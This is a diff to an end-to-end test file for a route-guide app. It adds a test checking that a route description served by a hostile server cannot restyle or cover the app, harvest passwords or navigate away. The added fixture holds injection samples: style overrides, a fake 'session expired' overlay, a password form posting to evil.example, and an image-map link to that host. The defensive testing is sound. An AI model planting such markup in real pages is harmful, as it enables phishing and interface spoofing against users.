@@ -30,6 +30,20 @@ const PAYLOADS = [
   '<p id="harmless" style="color: rgb(0, 128, 0)">Sicher <b>fett</b> <a id="web-link" href="https://www.example.org/klamm">Klamm</a></p>',
 ].join('');
 
+// What a hostile server could put into a description to restyle, cover or leave the app; the style
+// elements are not the first (a first one would be parsed into the head and dropped anyway).
+const RESTYLING = [
+  '<p>Vorwort</p>',
+  '<style>ion-app{filter:invert(1)}</style>',
+  '<style>page-geodata .back-button{display:none}</style>',
+  '<div id="cover" style="POSITION:FIXED!important;inset:0;z-index:99999;background:rgb(255,255,255)">Sitzung abgelaufen</div>',
+  '<div id="sticky" style="position:sticky;top:0">Oben</div>',
+  '<form id="lure" action="https://evil.example/login">Passwort: <input id="password" type="password" name="pw"><button>Anmelden</button></form>',
+  '<img id="map-picture" src="img/defaultImage.png" usemap="#karte" width="200" height="120" alt="Karte">',
+  '<map name="karte"><area id="map-area" shape="rect" coords="0,0,200,120" href="https://evil.example/karte"></map>',
+  '<p id="kept" style="color: rgb(0, 128, 0); position: relative">Bleibt</p>',
+].join('');
+
 /** Records every start of a media element, as the phone's player would be asked to play. */
 async function recordPlayerStarts(page: Page): Promise<void> {
   await page.addInitScript(() => {
@@ -264,6 +278,65 @@ describe('the route page', () => {
     await page.locator('page-geodata .asset-name, page-geodata #map' + ROUTE_LINK).first().waitFor({ timeout: 60_000 });
     await page.locator(`page-geodata #map${ROUTE_LINK} canvas.maplibregl-canvas`).waitFor({ timeout: 30_000 });
     expect(await page.locator('page-geodata ion-segment-button.tab-maptab.segment-button-checked').count()).toBe(1);
+    expect(t.errors).toEqual([]);
+  });
+});
+
+describe('a route description from a hostile server', () => {
+  it('neither restyles nor covers the app, asks for no password, and its picture-map areas do not navigate the web view', async () => {
+    const t = await h.newPage();
+    const { page } = t;
+    const context = page.context();
+    await context.grantPermissions(['geolocation'], { origin: h.appUrl });
+    await context.setGeolocation({ latitude: route.waypoints[0].lat, longitude: route.waypoints[0].lon, accuracy: 5 });
+    await page.route('**/rest/1/geodata**', async (request) => {
+      const response = await request.fetch();
+      const answer = await response.json();
+      for (const asset of answer.data ?? []) if (asset.link === ROUTE_LINK) asset.description += RESTYLING;
+      await request.fulfill({ response, json: answer });
+    });
+
+    await downloadSampleBundle(page, h.appUrl);
+    await page.locator('page-category .asset-row', { hasText: ROUTE_NAME }).click();
+    const prompt = page.locator('page-geolocperm .prompt-approve');
+    await prompt.waitFor({ timeout: 15_000 });
+    await page.waitForTimeout(400);
+    await prompt.click();
+    await page.locator('ion-modal').waitFor({ state: 'detached' });
+    const description = page.locator('page-geodata .description');
+    await description.locator('#kept').waitFor();
+    await description.locator('#map-picture').evaluate((img: HTMLImageElement) => img.decode());
+    await settled(page);
+
+    // the app keeps its own look and its controls
+    expect(await page.locator('ion-app').evaluate((app) => getComputedStyle(app).filter)).toBe('none');
+    expect(await page.locator('page-geodata .back-button').isVisible()).toBe(true);
+    expect(await description.locator('style, form, input, button, select, textarea').count()).toBe(0);
+    expect(await description.locator('#cover').evaluate((box) => getComputedStyle(box).position)).toBe('static');
+    expect(await description.locator('#sticky').evaluate((box) => getComputedStyle(box).position)).toBe('static');
+    expect(await description.locator('#kept').evaluate((box) => [getComputedStyle(box).color, getComputedStyle(box).position])).toEqual(['rgb(0, 128, 0)', 'relative']);
+    expect(await description.innerText()).toContain('Passwort:');
+
+    // a tap on the picture map's area opens the in-app browser; the app's web view stays
+    const tabs: string[] = [];
+    context.on('page', (tab) => tabs.push(tab.url()));
+    await page.evaluate(() => {
+      const calls: string[] = [];
+      (window as unknown as { __opened: string[] }).__opened = calls;
+      window.open = ((url?: string | URL) => {
+        if (url) calls.push(String(url));
+        const location = { set href(href: string) { calls.push(href); } };
+        return { opener: null, location, close: () => undefined } as unknown as Window;
+      }) as typeof window.open;
+    });
+    const before = page.url();
+    await description.locator('#map-picture').click();
+    await page.waitForFunction(() => (window as unknown as { __opened: string[] }).__opened.length > 0);
+    expect(await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened)).toEqual(['https://evil.example/karte']);
+    expect(page.url()).toBe(before);
+    expect(tabs).toEqual([]);
+    expect(await page.locator('page-geodata .asset-name').innerText()).toBe(ROUTE_NAME);
+    await h.screenshot(page, 'route-06-hostile-description');
     expect(t.errors).toEqual([]);
   });
 });
